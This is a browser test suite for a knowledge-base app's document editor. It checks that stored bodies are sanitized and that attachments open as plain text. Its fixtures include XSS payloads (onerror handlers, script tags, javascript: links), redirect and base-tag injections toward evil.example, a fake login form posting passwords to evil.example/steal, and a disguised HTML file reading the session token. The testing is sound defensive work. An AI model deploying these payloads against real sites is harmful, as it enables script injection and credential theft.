// @ts-nocheck
import { describe, it, expect } from 'vitest'
import { useBrowser } from './harness/browser'
import { tapUntil, unmasked } from './harness/taps'

const LIST = '[data-route="pages/knowledge/index"]'
const FORM = '[data-route="pages/knowledge/add"]'
const TYPE = '[data-route="pages/knowledge/type"]'
const DETAIL = '[data-route="pages/knowledge/detail"]'

describe('knowledge base', () => {
  const s = useBrowser()

  /**
   * Opens a page of document 301 (the detail, or the form with `add?id=301`) with the given stored
   * body and attachments; `times` replies are given so, the later reads get the demo's document.
   */
  async function showStored(content: string, annex: unknown[] = [], route = 'detail', times = 1) {
    const token = await s.signIn()
    await s.script('workbench/knowledge/detail/301', {
      times,
      body: {
        code: 200,
        message: 'ok',
        data: {
          title: '存档文档',
          categories_id: 1,
          cate_title: '产品手册',
          content,
          annex,
          comment: [],
          operate: 1,
        },
      },
    })
    await s.open({
      entry: `pages/knowledge/${route}?id=301`,
      storage: { token, userinfo: { id: 1, name: '演示用户' } },
    })
  }

  it('writes a document with bold text and an attachment and reads it back', async () => {
    const token = await s.signIn()
    await s.open({
      entry: 'pages/knowledge/index',
      storage: { token, userinfo: { id: 1, name: '演示用户' } },
    })
    const { page } = s
    await page.waitForSelector(`${LIST} [data-test="k-row"]`)
    await page.tap(`${LIST} [data-test="k-new"]`)
    await tapUntil(page, `${LIST} [data-test="menu-doc"]`, `${FORM} [data-test="editor-area"] .tiptap`)

    const title = '扫码枪配对步骤'
    await page.tap(`${FORM} [data-test="field-title"] input`)
    await page.keyboard.insertText(title)
    await tapUntil(page, `${FORM} [data-test="field-category"]`, `${TYPE} [data-test="cate-row"]`)
    await page.tap(`${TYPE} [data-test="cate-row"] >> text=安装指南`)
    await expect.poll(() => page.locator(TYPE).count()).toBe(0)
    await expect.poll(() => page.inputValue(`${FORM} [data-test="field-category"] input`)).toBe('安装指南')

    await page.tap(`${FORM} [data-test="editor-area"] .tiptap`)
    await page.keyboard.insertText('先长按配对键')
    await page.tap(`${FORM} [data-test="format-bold"]`)
    await expect
      .poll(() => page.getAttribute(`${FORM} [data-test="format-bold"]`, 'aria-pressed'))
      .toBe('true')
    await page.keyboard.insertText('五秒')
    await page.tap(`${FORM} [data-test="format-bold"]`)
    await expect
      .poll(() => page.getAttribute(`${FORM} [data-test="format-bold"]`, 'aria-pressed'))
      .toBe('false')
    // The mark follows the cursor back into the bold text.
    await page.keyboard.press('ArrowLeft')
    await expect
      .poll(() => page.getAttribute(`${FORM} [data-test="format-bold"]`, 'aria-pressed'))
      .toBe('true')

    const chooser = page.waitForEvent('filechooser')
    await page.tap(`${FORM} [data-test="annex-pick"]`)
    await (
      await chooser
    ).setFiles({ name: '配对说明.txt', mimeType: 'text/plain', buffer: Buffer.alloc(512 * 1024, 65) })
    await page.waitForSelector(`${FORM} [data-test="annex-entry"]`)
    expect(await page.textContent(`${FORM} [data-test="annex-size"]`)).toBe('0.50MB')
    await s.shot('knowledge-form')
    await unmasked(page)
    await page.tap('[data-test="titlebar-btn-0"]:visible')
    await expect.poll(() => page.locator(FORM).count()).toBe(0)
    const sent = s.requests('workbench/knowledge/store')[0].body
    expect(sent.content).toBe('<p>先长按配对键<strong>五秒</strong></p>')
    expect(sent.annex).toEqual([expect.objectContaining({ title: '配对说明.txt', size: '0.50MB' })])

    const row = `${LIST} [data-test="k-row"]:has-text("${title}")`
    await page.waitForSelector(row)
    await unmasked(page)
    await tapUntil(page, row, `${DETAIL} [data-test="doc-body"]`)
    await expect.poll(() => page.textContent(`${DETAIL} [data-test="doc-title"]`)).toBe(title)
    await expect.poll(() => page.innerHTML(`${DETAIL} [data-test="doc-body"]`)).toBe(sent.content)
    expect(await page.textContent(`${DETAIL} [data-test="doc-annex"]`)).toContain('配对说明.txt')
    await s.shot('knowledge-detail')
  })

  it('a stored script or event attribute in a body does not run', async () => {
    await showStored(
      '<p>正文</p><img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" onerror="window.__ran=1" onload="window.__ran=4" alt=""><script>window.__ran=2</script>' +
        '<a href="javascript:window.__ran=3">链接</a>',
    )
    const body = s.page.locator(`${DETAIL} [data-test="doc-body"]`)
    await expect.poll(() => body.textContent()).toContain('正文')
    expect(await body.innerHTML()).not.toMatch(/onerror|<script|javascript:/)
    await body.locator('a').tap()
    expect(await s.page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()
  })

  // Each link's address, and whether it keeps it.
  const LINKS: [string, boolean][] = [
    ['https://example.com/a', true],
    ['http://example.com/b', true],
    ['tel:4008008899', true],
    ['mailto:help@example.com', true],
    ['javascript:alert(1)', false],
    ['data:text/html,<b>x</b>', false],
    ['//evil.example/c', false],
    ['ftp://example.com/d', false],
    ['/files/e.html', false],
  ]

  it('a stored body loses its form, controls, frames and foreign markup and keeps its text, table and styles', async () => {
    const links = LINKS.map(([href], i) => `<a href="${href}">链接${i}</a>`).join(' ')
    await showStored(
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">' +
        '<link rel="stylesheet" href="https://evil.example/x.css">' +
        '<p style="text-align: center; color: rgb(255, 0, 0)">登录已过期</p>' +
        '<form action="https://evil.example/steal" method="get"><input name="pw" type="password" placeholder="密码">' +
        '<button type="submit">重新登录</button></form>' +
        '<input form="f2" name="u"><button formaction="https://evil.example/b" form="f2">提交</button>' +
        '<select name="s"><option>甲</option></select><textarea name="t">备注</textarea>' +
        '<iframe src="https://evil.example/"></iframe><object data="https://evil.example/o"></object>' +
        '<embed src="https://evil.example/e"><svg><a href="https://evil.example/s"><text>图</text></a></svg>' +
        '<math><mi>x</mi></math><template><p>模板</p></template>' +
        '<table><tbody><tr><td>型号</td><td>端口</td></tr><tr><td>A1</td><td>9100</td></tr></tbody></table>' +
        '<ul><li>第一条</li></ul><img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" alt="图">' +
        `<p>${links}</p>`,
    )
    const body = s.page.locator(`${DETAIL} [data-test="doc-body"]`)
    await expect.poll(() => body.textContent()).toContain('登录已过期')
    const dropped =
      'form,input,button,select,option,textarea,iframe,object,embed,svg,math,template,base,meta,link'
    expect(await body.locator(dropped).count()).toBe(0)
    expect(
      await body.evaluate((el) =>
        [...el.querySelectorAll('*')].flatMap((e) =>
          e.getAttributeNames().filter((n) => n.startsWith('form')),
        ),
      ),
    ).toEqual([])
    expect(await body.locator('a').evaluateAll((as) => as.map((a) => a.getAttribute('href')))).toEqual(
      LINKS.map(([href, kept]) => (kept ? href : null)),
    )
    // What a reader needs stays.
    expect(await body.locator('tr').count()).toBe(2)
    expect(await body.locator('li').textContent()).toBe('第一条')
    expect(await body.locator('img').count()).toBe(1)
    const p = body.locator('p').first()
    expect(await p.evaluate((e) => [getComputedStyle(e).textAlign, getComputedStyle(e).color])).toEqual([
      'center',
      'rgb(255, 0, 0)',
    ])
    expect(await s.page.evaluate(() => document.baseURI)).not.toContain('evil.example')
    // The button's words are left as text: a tap on them goes nowhere.
    const at = s.page.url()
    await body.getByText('重新登录').tap()
    await body.getByText('提交').tap()
    expect(s.page.url()).toBe(at)
  })

  it('an attachment of markup opens as its text, never as a page of the app', async () => {
    // A page that, opened in the app's origin, would show the stored token.
    const form = new FormData()
    form.append('token', 'demo')
    form.append('key', 'knowledge/报价单.pdf')
    const page = '<script>document.title = "TOKEN " + localStorage.getItem("tav:token")</script>'
    form.append('file', new Blob([page], { type: 'text/html' }), '报价单.pdf')
    expect((await fetch(`${s.demo.url}/store`, { method: 'POST', body: form })).status).toBe(200)
    const url = '/files/' + encodeURIComponent('knowledge/报价单.pdf')
    await showStored('<p>见附件</p>', [{ id: 9, url, title: '报价单.pdf', size: '0.01MB' }])
    const opened = s.context.waitForEvent('page')
    await s.page.locator(`${DETAIL} [data-test="doc-annex"]`).tap()
    const tab = await opened
    await tab.waitForLoadState()
    expect(await tab.evaluate(() => [document.contentType, document.body.textContent])).toEqual([
      'text/plain',
      page,
    ])
    expect(await tab.title()).not.toContain('TOKEN')
    await tab.close()
  })

  // A body as the company's web client writes one, with a stored form that must not come back.
  const WEB_BODY =
    '<p style="text-align: center"><strong>交换机端口说明</strong></p>' +
    '<table><tbody><tr><td>型号</td><td>端口</td></tr><tr><td>A1</td><td>9100</td></tr></tbody></table>' +
    '<p>注意<span style="color: rgb(255, 0, 0)">红色</span>的<mark>高亮</mark>，详见<a href="https://example.com/manual">说明书</a>。</p>' +
    '<p><img src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" width="120"></p>' +
    '<form action="https://evil.example/steal"><input type="password" name="pw"><button>重新登录</button></form>'

  /** Saves the form; the body of the update it sent. */
  const saveForm = async () => {
    const updates = () => s.requests('workbench/knowledge/update')
    const before = updates().length
    await unmasked(s.page)
    await s.page.tap('[data-test="titlebar-btn-0"]:visible')
    await expect.poll(() => updates().length).toBe(before + 1)
    return String(updates().at(-1)!.body.content)
  }

  it('an untouched stored body is sent back as it came, after typing undone and a blur', async () => {
    await showStored(WEB_BODY, [], 'add')
    const { page } = s
    const area = page.locator(`${FORM} [data-test="editor-area"] .tiptap`)
    await expect.poll(() => area.locator('tr').count()).toBe(2)
    await area.locator('td', { hasText: '9100' }).tap()
    await page.keyboard.press('End')
    await page.keyboard.insertText('字')
    await expect.poll(() => area.locator('td', { hasText: '9100字' }).count()).toBe(1)
    await page.keyboard.press('Backspace')
    await page.tap(`${FORM} [data-test="field-title"] input`)
    expect(await saveForm()).toBe(WEB_BODY)
  })

  it('a web-written body keeps its table, alignment, colour, highlight and link after one word is edited, and loses its form', async () => {
    await showStored(WEB_BODY, [], 'detail', 2)
    const { page } = s
    const shown = page.locator(`${DETAIL} [data-test="doc-body"]`)
    const whole = async (where: typeof shown) => {
      expect(await where.locator('tr').count()).toBe(2)
      expect(
        await where
          .locator('p')
          .first()
          .evaluate((e) => getComputedStyle(e).textAlign),
      ).toBe('center')
      expect(await where.locator('span').evaluate((e) => getComputedStyle(e).color)).toBe('rgb(255, 0, 0)')
      expect(await where.locator('mark').textContent()).toBe('高亮')
      expect(await where.locator('a').getAttribute('href')).toBe('https://example.com/manual')
      expect(await where.locator('form, input, button').count()).toBe(0)
    }
    await expect.poll(() => shown.locator('tr').count()).toBe(2)
    await whole(shown)

    await page.tap(`${DETAIL} [data-test="nav-more"]`)
    await tapUntil(page, `${DETAIL} [data-test="menu-edit"]`, `${FORM} [data-test="editor-area"] .tiptap`)
    const area = page.locator(`${FORM} [data-test="editor-area"] .tiptap`)
    await expect.poll(() => area.locator('tr').count()).toBe(2)
    await whole(area)
    await area.locator('td', { hasText: 'A1' }).tap()
    await page.keyboard.press('End')
    await page.keyboard.insertText('-B')
    await expect.poll(() => area.locator('td', { hasText: 'A1-B' }).count()).toBe(1)
    await s.shot('knowledge-web-form')
    const sent = await saveForm()
    expect(sent).toContain('A1-B')
    expect(sent).not.toMatch(/<(form|input|button)\b/)

    // Back on the detail, which reads the saved document again.
    await expect.poll(() => page.locator(FORM).count()).toBe(0)
    await expect.poll(() => shown.textContent()).toContain('A1-B')
    await whole(shown)
    await s.shot('knowledge-web-body')
  })
})
